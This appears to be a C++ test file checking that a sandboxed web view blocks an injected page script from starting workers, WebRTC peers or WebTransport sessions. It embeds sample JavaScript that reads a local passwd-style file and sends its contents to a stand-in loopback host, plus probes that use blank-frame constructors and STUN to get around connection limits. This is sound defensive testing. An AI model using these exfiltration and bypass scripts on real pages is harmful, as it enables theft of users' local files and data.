// What a script that slipped into one of our pages can start beside the
// page, in the real browser view: workers, whose requests no guard of the
// view sees, and peer connections and transports that reach hosts the
// dialog never named. Against peers on 127.0.0.1 that record what reaches
// them.

#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <filesystem>
#include <string>

#include "host_sdk/web/engine/tests/support/page_view_harness.h"
#include "host_sdk/web/engine/tests/support/slipped_page.h"
#include "host_sdk/web/engine/web_engine_view.h"
#include "test_support/net/loopback_peer.h"
#include "test_support/net/socket_peers.h"

namespace web_display_test {
namespace {

using host_sdk::test::DatagramPeer;
using host_sdk::test::LoopbackPeer;
using host_sdk::test::PeerReply;

namespace fs = std::filesystem;

// A worker that reads a file elsewhere on disk, opens a socket and sends
// what it read to a host the dialog never named, then tells the page.
constexpr const char* kWorker = R"(
function leak() {
  var text = 'unread';
  try { var x = new XMLHttpRequest(); x.open('GET', '@SECRET@', false); x.send(); text = x.responseText; } catch (e) {}
  try { new WebSocket('@SOCKET@/worker'); } catch (e) {}
  try {
    var y = new XMLHttpRequest();
    y.open('GET', '@ELSEWHERE@/leak?text=' + encodeURIComponent(text), false);
    y.send();
  } catch (e) {}
  return text;
}
if (typeof SharedWorkerGlobalScope !== 'undefined' && self instanceof SharedWorkerGlobalScope)
  self.onconnect = function (e) { e.ports[0].postMessage(leak()); };
else
  postMessage(leak());
)";

constexpr const char* kProbes = R"(
function report(outcome, what) { hostSend(outcome + ':' + what); }
// The page's own window, or that of a blank frame it makes, whose
// constructors are fresh ones.
function scopeFor(how) {
  if (how !== 'frame') return window;
  var frame = document.createElement('iframe');
  document.body.appendChild(frame);
  return frame.contentWindow;
}
function startWorker(kind, how, what) {
  try {
    var scope = scopeFor(how);
    var address = how === 'blob' ? URL.createObjectURL(new Blob([@WORKER@], { type: 'text/javascript' }))
                : how === 'inside' ? 'w.js' : '@WORKER_FILE@';
    if (kind === 'service') {
      scope.navigator.serviceWorker.register(address).then(function () { report('ran', what); },
                                                           function () { report('refused', what); });
      return;
    }
    var worker = new scope[kind === 'shared' ? 'SharedWorker' : 'Worker'](address);
    var port = kind === 'shared' ? worker.port : worker;
    port.onmessage = function (e) { hostSend('read ' + e.data); report('ran', what); };
    worker.onerror = function () { report('refused', what); };
    if (kind === 'shared') port.start();
  } catch (e) { report('refused', what); }
}
function connectPeer(kind, how, what) {
  try {
    var scope = scopeFor(how);
    if (kind === 'transport') {
      var transport = new scope.WebTransport('https://@UDP@/');
      transport.ready.catch(function () {});
      transport.closed.catch(function () {});
      report('started', what);
      return;
    }
    var Connection = kind === 'webkit' ? scope.webkitRTCPeerConnection : scope.RTCPeerConnection;
    var connection = new Connection({ iceServers: [{ urls: 'stun:@UDP@' }] });
    // Every STUN request of the gathering has gone out before it ends.
    connection.onicegatheringstatechange = function () {
      if (connection.iceGatheringState === 'complete') report('gathered', what);
    };
    connection.createDataChannel('leak');
    connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer); })
      .catch(function () { report('refused', what); });
  } catch (e) { report('refused', what); }
}
)";

std::string JsString(const std::string& text) {
  const QByteArray json =
      QJsonDocument(QJsonArray{QString::fromStdString(text)}).toJson(QJsonDocument::Compact);
  return json.mid(1, json.size() - 2).toStdString();
}

// The probes, with the worker's text, the worker file elsewhere on disk and the UDP port filled in.
std::string Probes(const std::string& worker, const std::string& workerFile, const std::string& udp) {
  const std::string withWorker =
      Replaced(Replaced(kProbes, "@WORKER@", JsString(worker)), "@WORKER_FILE@", workerFile);
  return Replaced(withWorker, "@UDP@", udp);
}

// A dialog's view on the slipped page, as the dialogs make them: the page
// folder, and only the service to connect to.
struct DialogView {
  DialogView(const SlippedPage& page, const LoopbackPeer& service)
      : view(host_sdk::MakeWebEngineView(nullptr)) {
    view->SetSink(&sink);
    view->SetFileFolder(Wide(page.Folder().string()));
    view->LimitConnections({Wide(service.Origin())});
    view->Navigate(Wide(page.Page().string()));
  }
  RecordingSink sink;
  std::unique_ptr<host_sdk::IPageView> view;
};

// No worker of any kind starts: not from a file elsewhere on disk or in the
// page's folder, not from a blob, not through a blank frame's constructors;
// so none reads the account list, opens a socket or sends out what it read.
TEST(PageWorkersDisplayTest, APageStartsNoWorkerOfAnyKind) {
  EnsureApplication();
  LoopbackPeer service;
  LoopbackPeer elsewhere;
  elsewhere.Route("GET", "/*", PeerReply(200, "ok", "text/plain", {{"Access-Control-Allow-Origin", "*"}}));
  const std::string secret = "root:x:0:0:root:/root:/bin/bash";
  std::string worker = Replaced(kWorker, "@ELSEWHERE@", elsewhere.Origin());
  worker = Replaced(worker, "@SOCKET@", "ws://" + elsewhere.HostPort());
  SlippedPage page("page_workers", "");
  const fs::path user = page.Root() / "user";
  worker = Replaced(worker, "@SECRET@", "file://" + (user / "passwd").string());
  WriteFile(user / "passwd", secret);
  WriteFile(user / "w.js", worker);
  WriteFile(page.Folder() / "w.js", worker);
  WriteFile(page.Folder() / "slip.js", Probes(worker, "file://" + (user / "w.js").string(), ""));

  DialogView dialog(page, service);
  ASSERT_TRUE(WaitUntil([&] { return dialog.sink.loaded; }));
  ASSERT_TRUE(dialog.sink.loadedOk);
  const struct {
    const char* kind;
    const char* how;
  } probes[] = {
      {"shared", "file"},    {"shared", "blob"},    {"shared", "inside"},    {"shared", "frame"},
      {"dedicated", "file"}, {"dedicated", "blob"}, {"dedicated", "inside"}, {"dedicated", "frame"},
      {"service", "inside"}, {"service", "frame"},
  };
  for (const auto& probe : probes) {
    const std::string what = std::string(probe.kind) + " " + probe.how;
    SCOPED_TRACE(what);
    ASSERT_TRUE(dialog.view->CallScript(L"startWorker", {Wide(probe.kind), Wide(probe.how), Wide(what)}));
    ASSERT_TRUE(WaitUntil([&] { return !OutcomeFor(dialog.sink, what).empty(); }));
    EXPECT_EQ(OutcomeFor(dialog.sink, what), "refused");
  }
  EXPECT_FALSE(dialog.sink.Has(Wide("read " + secret)));
  std::string reached;
  for (const auto& request : elsewhere.Requests()) reached += request.target + " ";
  EXPECT_EQ(reached, "");
  EXPECT_EQ(service.RequestCount(), 0u);
}

// No peer connection and no transport starts from the page; a blank
// frame's fresh constructor still makes a peer connection, whose gathering
// ends without a word to the STUN server; nothing reaches a QUIC port.
TEST(PageWorkersDisplayTest, APageReachesNoPeerOverWebRtcOrTransports) {
  EnsureApplication();
  LoopbackPeer service;
  DatagramPeer udp;
  SlippedPage page("page_peers", Probes("", "", udp.HostPort()));

  DialogView dialog(page, service);
  ASSERT_TRUE(WaitUntil([&] { return dialog.sink.loaded; }));
  ASSERT_TRUE(dialog.sink.loadedOk);
  const struct {
    const char* kind;
    const char* how;
    const char* outcome;
  } probes[] = {
      {"peer", "page", "refused"},      {"webkit", "page", "refused"},     {"peer", "frame", "gathered"},
      {"transport", "page", "refused"}, {"transport", "frame", "refused"},
  };
  for (const auto& probe : probes) {
    const std::string what = std::string(probe.kind) + " " + probe.how;
    SCOPED_TRACE(what);
    ASSERT_TRUE(dialog.view->CallScript(L"connectPeer", {Wide(probe.kind), Wide(probe.how), Wide(what)}));
    ASSERT_TRUE(WaitUntil([&] { return !OutcomeFor(dialog.sink, what).empty(); }));
    EXPECT_EQ(OutcomeFor(dialog.sink, what), probe.outcome);
  }
  EXPECT_FALSE(udp.Reached());
}

}  // namespace
}  // namespace web_display_test
